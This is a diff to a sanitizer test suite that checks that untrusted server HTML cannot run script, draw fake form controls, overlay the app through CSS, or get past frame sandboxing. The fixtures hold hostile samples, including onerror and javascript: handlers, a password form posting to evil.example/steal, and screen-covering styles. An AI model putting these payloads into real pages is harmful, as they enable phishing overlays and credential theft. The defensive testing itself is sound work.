@@ -96,6 +96,11 @@ describe('hostile server HTML', () => {
     ['a style sheet', '<style>body { display: none }</style><p>Hello</p>', 'style'],
     ['a form', '<form action="https://evil.example/steal"><input name="password"></form><p>Hello</p>', 'form'],
     [
+      'form controls outside a form',
+      '<input type="submit" value="Pay"><button type="button">Confirm</button><select><option>A</option></select><textarea>typed</textarea><p>Hello</p>',
+      'input, button, select, option, textarea',
+    ],
+    [
       'plug-ins',
       '<object data="https://evil.example/x.swf"></object><embed src="https://evil.example/x.swf"><p>Hello</p>',
       'object, embed',
@@ -119,7 +124,7 @@ describe('hostile server HTML', () => {
     },
   );
 
-  it.each(['fixed', 'ABSOLUTE', 'sticky'])('keeps a %s element in the text, where it cannot cover the app', (position) => {
+  it.each(['fixed', 'ABSOLUTE', 'sticky', 'relative'])('keeps a %s element in the text, where it cannot cover the app', (position) => {
     const { container } = show(
       HtmlUtils.noMarginHtml(
         `<div style="position: ${position}; top: 0; z-index: 9999; color: red">Hello</div>`,
@@ -146,15 +151,21 @@ describe('hostile server HTML', () => {
     expect(sandbox).not.toMatch(/allow-same-origin|allow-top-navigation/);
   });
 
-  it('keeps checked inline frame content in a sandbox of its own origin, sends no request for its address, and opens its links outside', () => {
-    const srcdoc = '<img src=x onerror=parent.kpHostile=1><a href=https://example.com>out</a>';
+  it('draws checked inline frame content in place, sends no request for its address, and opens its links through the app', async () => {
+    const srcdoc =
+      '<img src=x onerror=parent.kpHostile=1><a href=https://example.com/out target=_blank>out</a><a href=javascript:parent.kpHostile=1>bad</a>';
     const { container } = show(
       HtmlUtils.noMarginHtml(`<iframe srcdoc="${srcdoc}" src="https://cdn.example.com/ignored"></iframe>`, HtmlUtils.defaultBaseStyle),
     );
-    const frame = container.querySelector('iframe');
-    expect(frame?.hasAttribute('src')).toBe(false);
-    expect(frame?.getAttribute('srcdoc')).toBe('<base target="_blank"><img src="x"><a href="https://example.com">out</a>');
-    expect(frame?.getAttribute('sandbox')).not.toMatch(/allow-same-origin|allow-top-navigation/);
+    expect(container.querySelector('iframe')).toBeNull();
+    const box = container.querySelector('[data-testid="html-inline-frame"]');
+    expect(box?.querySelector('[onerror]')).toBeNull();
+    expect(container.innerHTML).not.toContain('cdn.example.com/ignored');
+    fireEvent.click(screen.getByText('out'));
+    expect(launcher.opened).toEqual([{ url: 'https://example.com/out', mode: LaunchMode.platformDefault }]);
+    fireEvent.click(screen.getByText('bad'));
+    await vi.waitFor(() => expect(dialogs.errors).toEqual(['Unable to launch the page']));
+    expect(launcher.opened).toHaveLength(1);
   });
 
   it.each([
@@ -196,12 +207,16 @@ function framesIn(root: ParentNode): Element[] {
   });
 }
 
-/** What could run, load a page or restyle the app, in the text or in any frame's inline content. */
+/** What could run, load a page, restyle the app or pass for one of its controls, in the text or in any frame's inline content. */
 function activeMarkupIn(root: ParentNode): string[] {
   const found: string[] = [];
   const visit = (parent: ParentNode) => {
     for (const element of Array.from(parent.querySelectorAll('*'))) {
-      if (['script', 'meta', 'style', 'object', 'embed', 'frame'].includes(element.localName)) found.push(element.localName);
+      if (
+        ['script', 'meta', 'style', 'object', 'embed', 'frame', 'form', 'input', 'button', 'select', 'textarea'].includes(element.localName)
+      ) {
+        found.push(element.localName);
+      }
       // The app's own base only sends links out of a frame; one with an address would re-point them.
       if (element.localName === 'base' && element.hasAttribute('href')) found.push('base[href]');
       for (const attribute of Array.from(element.attributes)) {
@@ -218,22 +233,49 @@ function activeMarkupIn(root: ParentNode): string[] {
   return found;
 }
 
-/** What a frame is allowed beyond the app's rule: the app's origin, top navigation, or content that is neither https nor inline. */
+/**
+ * What a frame is allowed beyond the app's rule: the app's origin, top navigation, a window of its own (which would
+ * open around the app's link check), or content that is neither https nor inline.
+ */
 function frameFaults(frame: Element): string[] {
   const tokens = (frame.getAttribute('sandbox') ?? 'no sandbox').toLowerCase().split(/\s+/);
-  const faults = tokens.filter((token) => token === 'no' || token === 'allow-same-origin' || token.startsWith('allow-top-navigation'));
+  const faults = tokens.filter(
+    (token) =>
+      token === 'no' || token === 'allow-same-origin' || token.startsWith('allow-top-navigation') || token.startsWith('allow-popups'),
+  );
   const src = frame.getAttribute('src');
   if (frame.hasAttribute('srcdoc') ? src !== null : !/^https:\/\//.test(src ?? '')) faults.push(`content ${src ?? 'none'}`);
   return faults;
 }
 
-/** What the text draws as its own frame: none, the inline content (which holds the text "inner"), or an https page. */
+const inlineFrameBox = '[data-testid="html-inline-frame"]';
+
+/**
+ * What the text draws as its own frame: none, the inline content in place (which holds the text "inner"), or an
+ * https page.
+ */
 function drawnFrame(container: HTMLElement): string {
   const frames = Array.from(container.querySelectorAll('iframe'));
-  if (frames.length === 0) return 'no frame';
-  if (frames.every((frame) => frame.getAttribute('srcdoc')?.includes('<p>inner</p>'))) return 'inline content';
-  if (frames.every((frame) => frame.getAttribute('src')?.startsWith('https://'))) return 'the https page';
-  return frames.map((frame) => frame.outerHTML).join();
+  const boxes = Array.from(container.querySelectorAll(inlineFrameBox)).filter((box) => box.parentElement?.closest(inlineFrameBox) == null);
+  if (frames.length === 0 && boxes.length === 0) return 'no frame';
+  if (frames.length === 0 && boxes.every((box) => box.querySelector('p')?.textContent === 'inner')) return 'inline content';
+  if (boxes.length === 0 && frames.every((frame) => frame.getAttribute('src')?.startsWith('https://'))) return 'the https page';
+  return [...frames, ...boxes].map((frame) => frame.outerHTML).join();
+}
+
+/** The inline style declarations of the text that could carry an element out of its box or over the app. */
+function outsidePaintIn(container: HTMLElement): string[] {
+  const found: string[] = [];
+  for (const element of Array.from(container.querySelectorAll<HTMLElement>('.kp-html [style]'))) {
+    for (const property of Array.from(element.style)) {
+      const value = element.style.getPropertyValue(property);
+      if (/^(-webkit-)?(position|top|right|bottom|left|inset|z-index|transform|translate|rotate|scale|offset)/.test(property)) {
+        found.push(`${property}: ${value}`);
+      }
+      if (property.startsWith('margin') && value.includes('-')) found.push(`${property}: ${value}`);
+    }
+  }
+  return found;
 }
 
 describe('frames of server HTML, through every builder', () => {
@@ -286,6 +328,17 @@ describe('frames of server HTML, through every builder', () => {
     },
   ];
 
+  const hostileStyles = [
+    { element: 'moved up over the page', style: 'position: relative; top: -1500px; z-index: 99999' },
+    { element: 'fixed over the whole screen', style: 'position: fixed; inset: 0; z-index: 2147483647' },
+    { element: 'sticky at the top', style: 'position: sticky; top: 0' },
+    { element: 'absolute at a corner', style: 'position: absolute; left: 0; bottom: 0' },
+    { element: 'transformed away', style: 'transform: translate(0, -900px) scale(3); translate: 0 -10px; rotate: 3deg; scale: 2' },
+    { element: 'with a prefixed transform', style: '-webkit-transform: translateY(-900px)' },
+    { element: 'moved along a motion path', style: 'offset-path: path(&quot;M0 0 L0 -900&quot;); offset-distance: 100%' },
+    { element: 'pulled out by negative margins', style: 'margin: -1500px 0 0 -20px; margin-bottom: -9px' },
+  ];
+
   describe.each([
     { builder: 'HtmlUtils.noMarginHtml', frames: true, draw: (html: string) => HtmlUtils.noMarginHtml(html, HtmlUtils.defaultBaseStyle) },
     { builder: 'HtmlUtils.noMargin', frames: false, draw: (html: string) => HtmlUtils.noMargin(noMarginConfig, html) },
@@ -309,6 +362,29 @@ describe('frames of server HTML, through every builder', () => {
       expect(framesIn(container).flatMap(frameFaults)).toEqual([]);
       expect(activeMarkupIn(container)).toEqual([]);
     });
+
+    it.each(hostileStyles)('keeps an element $element inside the text, with its harmless styles', ({ style }) => {
+      const { container } = show(draw(`<div style="${style}; color: rgb(255, 0, 0)">Hello</div>`));
+      expect(outsidePaintIn(container)).toEqual([]);
+      expect(screen.getByText('Hello').style.color).toBe('rgb(255, 0, 0)');
+    });
+
+    it('keeps an element’s outward margins', () => {
+      show(draw('<div style="margin: 4px 0 12px auto">Hello</div>'));
+      const { marginTop, marginRight, marginBottom, marginLeft } = screen.getByText('Hello').style;
+      expect([marginTop, marginRight, marginBottom, marginLeft]).toEqual(['4px', '0px', '12px', 'auto']);
+    });
+
+    it('draws no form control of the server, nor their labels and values', () => {
+      const { container } = show(
+        draw(
+          '<form action="https://evil.example/"><p>Hello</p><input value="card number"><button>Pay now</button></form><select><option>Yes</option></select><textarea>typed</textarea>',
+        ),
+      );
+      expect(screen.getByText('Hello')).toBeTruthy();
+      expect(activeMarkupIn(container)).toEqual([]);
+      expect(container.textContent).not.toMatch(/card number|Pay now|Yes|typed/);
+    });
   });
 
   /** Frames inside frames, `depth` levels deep, the last holding the text "deepest"; each frame is left open, as a closed one never passes. */
@@ -323,9 +399,10 @@ describe('frames of server HTML, through every builder', () => {
     [6, 3, false],
   ])('draws frames nested %i deep down to %i levels', (depth, drawn, deepest) => {
     const { container } = show(HtmlUtils.noMarginHtml(nestedFrames(depth), HtmlUtils.defaultBaseStyle));
-    const frames = framesIn(container);
-    expect(frames).toHaveLength(drawn);
-    expect(frames.some((frame) => frame.getAttribute('srcdoc')?.includes('deepest'))).toBe(deepest);
+    const boxes = Array.from(container.querySelectorAll(inlineFrameBox));
+    expect(boxes).toHaveLength(drawn);
+    expect(container.querySelector('iframe')).toBeNull();
+    expect(boxes.some((box) => box.textContent?.includes('deepest'))).toBe(deepest);
   });
 });
 
